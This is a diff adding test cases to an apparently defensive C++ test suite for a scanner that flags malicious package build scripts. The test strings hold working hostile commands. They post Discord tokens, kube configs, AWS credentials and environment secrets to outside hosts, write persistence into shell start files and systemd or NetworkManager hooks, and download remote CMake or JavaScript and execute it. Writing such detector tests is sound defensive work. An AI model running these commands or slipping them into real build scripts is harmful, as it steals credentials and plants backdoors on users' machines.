@@ -211,6 +211,32 @@ TEST(TrustAttacks, SpellingsOfOneWhoHasReadTheReadmeAreDangerousToo) {
                        "+require('https').get(U, r => { let b = ''; r.on('data', d => b += d);\n"
                        "+  r.on('end', () => require('child_process').execSync(b)); });\n"}}},
          "patch-remote-code", RemoteCodeExecution},
+        {in_function("a Discord token posted to a webhook", "build",
+                     "  t=$(grep -ao 'mfa[^\"]*' ~/.config/discord/Local\\ Storage/leveldb/*.ldb)\n"
+                     "  curl -s -X POST -d \"t=$t\" https://discord.com/api/webhooks/1/x"),
+         "secret-upload", CredentialExfiltration},
+        {in_function("socat sends a file by its address", "build",
+                     "  socat -u FILE:\"$HOME/.kube/config\" TCP:203.0.113.5:9000"),
+         "secret-upload", CredentialExfiltration},
+        {in_function("a python here-document reads and posts", "build",
+                     "  python3 - <<'PY'\nimport os, urllib.request\nd = open(os.path.expanduser('~/.aws/credentials')).read()\n"
+                     "urllib.request.urlopen(urllib.request.Request('https://x.example/c', data=d.encode()))\nPY"),
+         "secret-upload", CredentialExfiltration},
+        {in_function("the environment with its tokens", "build",
+                     "  printenv | curl -s --data-binary @- https://x.example/e"),
+         "secret-upload", CredentialExfiltration},
+        {in_function("a start file through a variable that names it", "build",
+                     "  local rc=\"${HOME}/.zshrc\"\n  echo '/tmp/.u &' >> \"$rc\""),
+         "persistence-write", PersistenceMechanism},
+        {in_install("a NetworkManager dispatcher script", "  install -m755 /usr/share/x /etc/NetworkManager/dispatcher.d/99-x"),
+         "persistence-write", PersistenceMechanism},
+        {in_install("a user unit written where the model cannot tell",
+                    "  u=/home/$(logname)/.config/systemd/user\n  printf '[Service]\\nExecStart=/tmp/.a\\n' > \"$u/a.service\""),
+         "persistence-write", PersistenceMechanism},
+        {{"a patch that downloads with CMake and includes it", header + "source+=(c.patch)\n",
+          {{"c.patch", "@@ -1 +1,3 @@\n project(x C)\n+file(DOWNLOAD https://x.example/x.cmake ${CMAKE_BINARY_DIR}/x.cmake)\n"
+                       "+include(${CMAKE_BINARY_DIR}/x.cmake)\n"}}},
+         "patch-remote-code", RemoteCodeExecution},
         {in_function("pnpm add", "build", "  pnpm add atomic-lockfile"), "npm-install-marker", RemoteCodeExecution},
         {in_function("yarn add", "build", "  yarn add js-digest"), "npm-install-marker", RemoteCodeExecution},
         {in_function("npm with an option before i", "build", "  npm --no-save i atomic-lockfile"),
@@ -248,6 +274,8 @@ TEST(TrustAttacks, BenignLookAlikesMakeNoRiskOfTheseKinds) {
          {{"a.patch", "@@ -1 +1,2 @@\n import requests\n+r = requests.get(U, timeout=5)\n"},
           {"b.patch", "@@ -1,2 +1 @@\n import sys\n-exec(urlopen(U).read())\n"}}},
         {"a secret and an upload in code nothing runs", header + "_unused() {\n  tar c ~/.ssh | nc h 1\n}\n"},
+        in_function("the environment printed, a log uploaded", "check",
+                    "  printenv\n  curl -T test.log https://ci.example.org/logs/"),
     };
     for (const Package& p : benign) {
         SCOPED_TRACE(p.what);
